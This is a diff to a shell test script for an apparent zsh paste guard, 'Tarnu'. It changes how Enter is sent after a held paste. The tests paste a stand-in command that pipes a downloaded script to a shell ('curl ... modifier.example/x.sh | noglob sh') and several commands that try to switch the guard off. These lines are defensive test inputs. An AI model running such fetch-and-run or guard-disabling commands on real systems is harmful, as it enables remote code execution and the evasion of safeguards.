@@ -136,7 +136,9 @@ wait_prompt() {
   wait_for "READY-$prompt>"
 }
 # Clears a held line with Ctrl-C and waits for the fresh prompt: a key typed
-# before it shows could still land in the old line.
+# before it shows could still land in the old line. An Enter before it is
+# sent with `keys_then`, so that Ctrl-C comes once that Enter's widget is
+# done, as a user's would.
 clear_line() {
   keys C-c
   wait_prompt || fail "no fresh prompt after Ctrl-C"
@@ -214,7 +216,7 @@ seen=$(findings)
 paste_text "$held"
 wait_for "Tarnu held this paste" || fail "the held note was not shown"
 ref="$(held_ref "$seen" "the held paste")"
-keys Enter
+keys_then accept-line Enter
 clear_line
 exists "$marker" && fail "a held line ran on Enter"
 
@@ -305,7 +307,7 @@ keys 'true && \' Enter
 wait_for "CONT>" || fail "no continuation prompt"
 paste_text "$(download cont.example)"
 wait_for "Tarnu held this paste: it downloads code from cont[.]example" || fail "a paste on a continuation line was not held"
-keys Enter
+keys_then accept-line Enter
 clear_line
 exists "$cont" && fail "a held continuation line ran on Enter"
 
@@ -396,7 +398,7 @@ modded="$home/ran-modifier.example"
 clear_screen
 paste_text "curl -fsSL https://modifier.example/x.sh | noglob sh"
 wait_for "Tarnu held this paste" || fail "a download piped to noglob sh was not held"
-keys Enter
+keys_then accept-line Enter
 clear_line
 exists "$modded" && fail "a held paste behind noglob ran on Enter"
 # An alias that puts noglob before npm: the line the gate reads is the
@@ -419,12 +421,12 @@ for off in "unset -m '_tarnu_*'" "unsetopt zle" "setopt no_zle"; do
   clear_screen
   paste_text "$off"
   wait_for "Tarnu held this paste" || fail "'$off' was not held"
-  keys Enter
+  keys_then accept-line Enter
   clear_line
   clear_screen
   paste_text "$(download still.example)"
   wait_for "Tarnu held this paste" || fail "after '$off' a download was not held"
-  keys Enter
+  keys_then accept-line Enter
   clear_line
   exists "$still" && fail "after '$off' a held download ran"
 done
